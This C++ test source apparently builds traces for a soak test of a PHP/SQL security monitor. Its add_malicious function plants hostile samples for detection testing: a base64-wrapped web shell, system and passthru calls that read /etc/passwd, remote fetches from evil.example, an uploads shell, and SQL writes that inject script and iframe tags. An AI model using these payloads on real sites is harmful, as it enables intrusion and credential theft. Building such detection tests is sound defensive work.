// Reading the soak's trace. The JSON reader knows only what the recordings
// hold: one object per line whose values are scalars or arrays of scalars.
#include "tests/soak/soak_trace.h"

#include <cstdint>
#include <cstdio>
#include <cstring>
#include <fstream>
#include <map>

#include "tests/support/recorded_calls.h"

namespace zarp::soak {
namespace {

// Longest parameter kept; longer recorded values are cut, as the host cuts them.
constexpr size_t kMaxParam = 4096;
// Calls grouped into one request at most.
constexpr size_t kMaxCallsPerRequest = 16;

// ---- minimal JSON ------------------------------------------------------------

void put_utf8(uint32_t cp, std::string *out) {
  // The code point's size picks the sequence length, and each byte after the first carries six
  // bits: 0xE9 becomes C3 A9, and 0x20AC becomes E2 82 AC.
  if (cp < 0x80) {
    *out += static_cast<char>(cp);
  } else if (cp < 0x800) {
    *out += static_cast<char>(0xC0 | (cp >> 6));
    *out += static_cast<char>(0x80 | (cp & 0x3F));
  } else if (cp < 0x10000) {
    *out += static_cast<char>(0xE0 | (cp >> 12));
    *out += static_cast<char>(0x80 | ((cp >> 6) & 0x3F));
    *out += static_cast<char>(0x80 | (cp & 0x3F));
  } else {
    *out += static_cast<char>(0xF0 | (cp >> 18));
    *out += static_cast<char>(0x80 | ((cp >> 12) & 0x3F));
    *out += static_cast<char>(0x80 | ((cp >> 6) & 0x3F));
    *out += static_cast<char>(0x80 | (cp & 0x3F));
  }
}

bool hex4(const std::string &s, size_t at, uint32_t *v) {
  // Checked up front so that the loop can index s freely. A bad digit found later leaves *v half
  // built, so callers use it only after a true result.
  if (at + 4 > s.size()) return false;
  *v = 0;
  for (size_t i = at; i < at + 4; ++i) {
    const char c = s[i];
    const int d = c >= '0' && c <= '9'   ? c - '0'
                  : c >= 'a' && c <= 'f' ? c - 'a' + 10
                  : c >= 'A' && c <= 'F' ? c - 'A' + 10
                                         : -1;
    if (d < 0) return false;
    *v = *v * 16 + static_cast<uint32_t>(d);
  }
  return true;
}

// A string starting at s[*at] == '"', or a number, true, false or null as its
// text; *at ends past it.
bool json_string(const std::string &s, size_t *at, std::string *out) {
  // The scan moves its own index, and *at changes only on success.
  size_t i = *at;
  if (i < s.size() && s[i] != '"') {
    // A bare value runs up to a comma, a closing bracket or brace, or a blank, which is left for
    // the caller: in {"a":12} the text is 12 and *at stops at the brace. An empty value, or one
    // that runs to the end of the line, is refused.
    const size_t end = s.find_first_of(",]} \t", i);
    if (end == i || end == std::string::npos) return false;
    out->assign(s, i, end - i);
    *at = end;
    return true;
  }
  if (i >= s.size()) return false;
  out->clear();
  for (++i; i < s.size(); ++i) {
    const char c = s[i];
    if (c == '"') {
      *at = i + 1;
      return true;
    }
    if (c != '\\') {
      *out += c;
      continue;
    }
    // A backslash as the last character escapes nothing. Refusing it here keeps the switch from
    // looking past the text.
    if (++i == s.size()) return false;
    switch (s[i]) {
      case 'n':
        *out += '\n';
        break;
      case 't':
        *out += '\t';
        break;
      case 'r':
        *out += '\r';
        break;
      case 'b':
        *out += '\b';
        break;
      case 'f':
        *out += '\f';
        break;
      case 'u': {
        uint32_t cp = 0;
        if (!hex4(s, i + 1, &cp)) return false;
        // i stood on the u and now stands on the last hex digit; the loop's own increment steps
        // past it.
        i += 4;
        uint32_t low = 0;
        if (cp >= 0xD800 && cp < 0xDC00 && i + 2 < s.size() && s[i + 1] == '\\' &&
            s[i + 2] == 'u' && hex4(s, i + 3, &low) && low >= 0xDC00 && low < 0xE000) {
          cp = 0x10000 + ((cp - 0xD800) << 10) + (low - 0xDC00);
          i += 6;
        }
        put_utf8(cp, out);
        break;
      }
      // A quote, a backslash and a slash stand for themselves, and so does any other escaped
      // character.
      default:
        *out += s[i];
        break;
    }
  }
  // The text ended before the closing quote.
  return false;
}

void skip_blanks(const std::string &s, size_t *at) {
  while (*at < s.size() && (s[*at] == ' ' || s[*at] == '\t')) ++*at;
}

// One object of scalar and scalar-array values: each key with its values.
bool json_object(const std::string &s, std::map<std::string, std::vector<std::string>> *out) {
  // Callers may reuse one map for many lines, so the keys of the line before must go.
  out->clear();
  size_t i = 0;
  skip_blanks(s, &i);
  if (i >= s.size() || s[i++] != '{') return false;
  for (;;) {
    skip_blanks(s, &i);
    // Text after the closing brace is not looked at.
    if (i < s.size() && s[i] == '}') return true;
    std::string key, value;
    if (!json_string(s, &i, &key)) return false;
    skip_blanks(s, &i);
    if (i >= s.size() || s[i++] != ':') return false;
    skip_blanks(s, &i);
    // The key exists from here on even if its array is empty. A key that occurs twice collects the
    // values of both, so callers that want a single value check the count.
    std::vector<std::string> &values = (*out)[key];
    if (i < s.size() && s[i] == '[') {
      ++i;
      skip_blanks(s, &i);
      // Commas are skipped where present but not demanded. The loop still ends, because
      // json_string either consumes something or fails.
      while (i < s.size() && s[i] != ']') {
        if (!json_string(s, &i, &value)) return false;
        values.push_back(value);
        skip_blanks(s, &i);
        if (i < s.size() && s[i] == ',') ++i;
        skip_blanks(s, &i);
      }
      // Fails if the line ended inside the array, and otherwise steps past the bracket.
      if (i++ >= s.size()) return false;
    } else {
      if (!json_string(s, &i, &value)) return false;
      values.push_back(value);
    }
    skip_blanks(s, &i);
    if (i < s.size() && s[i] == ',') ++i;
  }
}

constexpr char kBase64[] = "ABCDEFGHIJKLMNOPQRSTUVWXYZabcdefghijklmnopqrstuvwxyz0123456789+/";

std::string base64_decode(const std::string &in) {
  std::string out;
  uint32_t acc = 0;
  int bits = 0;
  for (const char c : in) {
    // strchr would find the terminator of kBase64 for a zero byte, hence the separate test.
    const char *at = c == '\0' ? nullptr : std::strchr(kBase64, c);
    if (at == nullptr) continue;  // padding
    acc = (acc << 6) | static_cast<uint32_t>(at - kBase64);
    bits += 6;
    // A byte leaves as soon as eight bits are waiting. For "aGk=" the second character makes 12
    // bits and gives 'h', the third makes 10 and gives 'i', and the last two bits are dropped.
    // Older bits shift out of the top of acc harmlessly, since the mask keeps only the current
    // byte.
    if (bits >= 8) {
      bits -= 8;
      out += static_cast<char>((acc >> bits) & 0xFF);
    }
  }
  return out;
}

// ---- the recording -----------------------------------------------------------

using recorded = zarp::testing::recorded_call;

bool parse_recorded(const std::string &line, bool tsv, recorded *out) {
  if (tsv) {
    const std::vector<std::string> fields = zarp::testing::tsv_fields(line);
    // The function and the script are required; a call without parameters is fine.
    if (fields.size() < 2) return false;
    *out = {fields[0], fields[1], {fields.begin() + 2, fields.end()}};
    return true;
  }
  std::map<std::string, std::vector<std::string>> obj;
  if (!json_object(line, &obj)) return false;
  const auto func = obj.find("func");
  const auto script = obj.find("script");
  // A missing "params" is no error: the lookup below then creates an empty list, and inserting
  // into a std::map leaves func and script valid.
  if (func == obj.end() || script == obj.end() || func->second.size() != 1 ||
      script->second.size() != 1)
    return false;
  *out = {func->second[0], script->second[0], obj["params"]};
  return true;
}

struct pipe_closer {
  void operator()(FILE *f) const { ::pclose(f); }
};

bool read_recording(const std::string &path, size_t max_calls, size_t per_func,
                    std::vector<recorded> *out, std::string *error) {
  const bool xz = path.ends_with(".xz");
  FILE *in = nullptr;
  if (xz) {
    const std::string command = "xz -dc '" + path + "'";
    in = ::popen(command.c_str(), "r");
  } else {
    in = std::fopen(path.c_str(), "r");
  }
  if (in == nullptr) {
    *error = "cannot read " + path;
    return false;
  }
  std::map<std::string, size_t> taken;
  std::string line;
  char chunk[65536];
  size_t lines = 0, bad = 0;
  auto take = [&] {
    ++lines;
    recorded r;
    if (!parse_recorded(line, !xz, &r)) {
      ++bad;
      return;
    }
    // Calls over a limit are dropped, but reading goes on to the end, so that the line counts
    // cover the whole recording and xz can finish writing and exit with a meaningful status.
    if (out->size() >= max_calls || taken[r.func] >= per_func) return;
    ++taken[r.func];
    for (std::string &p : r.params)
      if (p.size() > kMaxParam) p.resize(kMaxParam);
    out->push_back(std::move(r));
  };
  while (std::fgets(chunk, sizeof chunk, in) != nullptr) {
    line += chunk;
    // A line longer than the chunk arrives in pieces and is handled only once its newline is
    // there.
    if (line.empty() || line.back() != '\n') continue;
    line.pop_back();
    take();
    line.clear();
  }
  // The last line may lack a newline.
  if (!line.empty()) take();
  // popen can succeed even when xz cannot read the file, so that failure shows only in the exit
  // status.
  const int status = xz ? ::pclose(in) : std::fclose(in);
  // Up to one unreadable line in a hundred is tolerated: of 200 lines, 2 bad ones pass and 3 fail.
  // Blank lines count as unreadable.
  if (status != 0 || out->empty() || bad * 100 > lines) {
    *error = path + ": " + std::to_string(lines) + " lines, " + std::to_string(bad) +
             " unreadable, " + std::to_string(out->size()) + " calls taken";
    return false;
  }
  return true;
}

bool read_statements(const std::string &path, std::vector<std::string> *out, std::string *error) {
  std::ifstream in(path);
  std::string line;
  std::map<std::string, std::vector<std::string>> obj;
  while (std::getline(in, line)) {
    // Unreadable lines are skipped without being counted. A file that cannot be opened yields no
    // lines and ends in the error below.
    if (!json_object(line, &obj)) continue;
    if (const auto sql = obj.find("sql"); sql != obj.end() && sql->second.size() == 1)
      out->push_back(sql->second[0]);
    else if (const auto b64 = obj.find("sql_b64"); b64 != obj.end() && b64->second.size() == 1)
      out->push_back(base64_decode(b64->second[0]));
  }
  if (out->empty()) {
    *error = "no statements in " + path;
    return false;
  }
  return true;
}

// ---- malicious additions -----------------------------------------------------

void add_malicious(const std::string &site, trace *t) {
  const std::string www = site + "/www";
  const std::string payload = "eval(base64_decode('ZXZhbCgkX1BPU1RbJ3gnXSk7'));";
  const std::vector<request> bad = {
      {www + "/index.php",
       {{"eval", {payload}},
        {"eval", {"system('id');"}},
        {"eval", {"passthru('cat /etc/passwd');"}},
        {"file_get_contents", {"http://evil.example/x.txt"}},
        {"file_get_contents", {"http://bad.example/y.txt"}},
        {"fsockopen", {"smtp.example.com", "25"}},
        {"eval", {"z-subject"}},
        {"include", {www + "/evil.php"}}},
       true},
      // The whitelisted script of some generations.
      {www + "/admin.php",
       {{"eval", {payload}}, {"eval", {"passthru('id');"}}, {"eval", {"system('id');"}}},
       true},
      {www + "/uploads/shell.php", {{"require_once", {www + "/index.php"}}}, true},
      {"/usr/share/mediawiki/includes/TemplateParser.php",
       {{"eval", {"eval(base64_decode('eA==')); // LightnCandy"}},
        {"eval", {"eval($_POST['c']); LightnCandy"}}},
       true},
      {www + "/index.php",
       {{"fopen", {www + "/cache/x.tmp", "w"}}, {"fopen", {www + "/index.php", "r"}}},
       true},
  };
  for (const request &r : bad) {
    t->requests.push_back(r);
    t->malicious_calls += r.calls.size();
  }
  const std::vector<std::string> writes = {
      "UPDATE `wp_options` SET `option_value` = '<script>alert(1)</script>' WHERE "
      "`option_name` = 'home'",
      "INSERT INTO page_props (pp_value) VALUES ('eval(base64_decode(\"aGk=\"))')",
      "UPDATE wp_options SET option_value='<iframe src=//x>' WHERE "
      "option_name='_transient_tessary_security_rules_1'",
      "REPLACE INTO text (old_text) VALUES ('x <IFRAME src=y> gzinflate(z)')",
      "insert into t values ('EVAL(1)')",
  };
  for (const std::string &w : writes) t->statements.push_back(w);
  t->malicious_statements = writes.size();
}

}  // namespace

bool read_trace(const std::string &path, const std::string &sql_path, const std::string &site,
                size_t max_calls, size_t per_func, trace *out, std::string *error) {
  std::vector<recorded> calls;
  if (!read_recording(path, max_calls, per_func, &calls, error)) return false;
  // This must come before add_malicious, whose statements would otherwise hide an empty file from
  // the check for no statements.
  if (!read_statements(sql_path, &out->statements, error)) return false;
  out->recorded_calls = calls.size();
  for (recorded &r : calls) {
    // A new request starts when the script changes or the current one is full: 40 calls in a row
    // of one script become requests of 16, 16 and 8.
    if (out->requests.empty() || out->requests.back().script != r.script ||
        out->requests.back().calls.size() >= kMaxCallsPerRequest)
      out->requests.push_back({r.script, {}, false});
    out->requests.back().calls.push_back({std::move(r.func), std::move(r.params)});
  }
  // Added after the grouping, so that no recorded call is joined to a malicious request of the
  // same script.
  add_malicious(site, out);
  return true;
}

}  // namespace zarp::soak
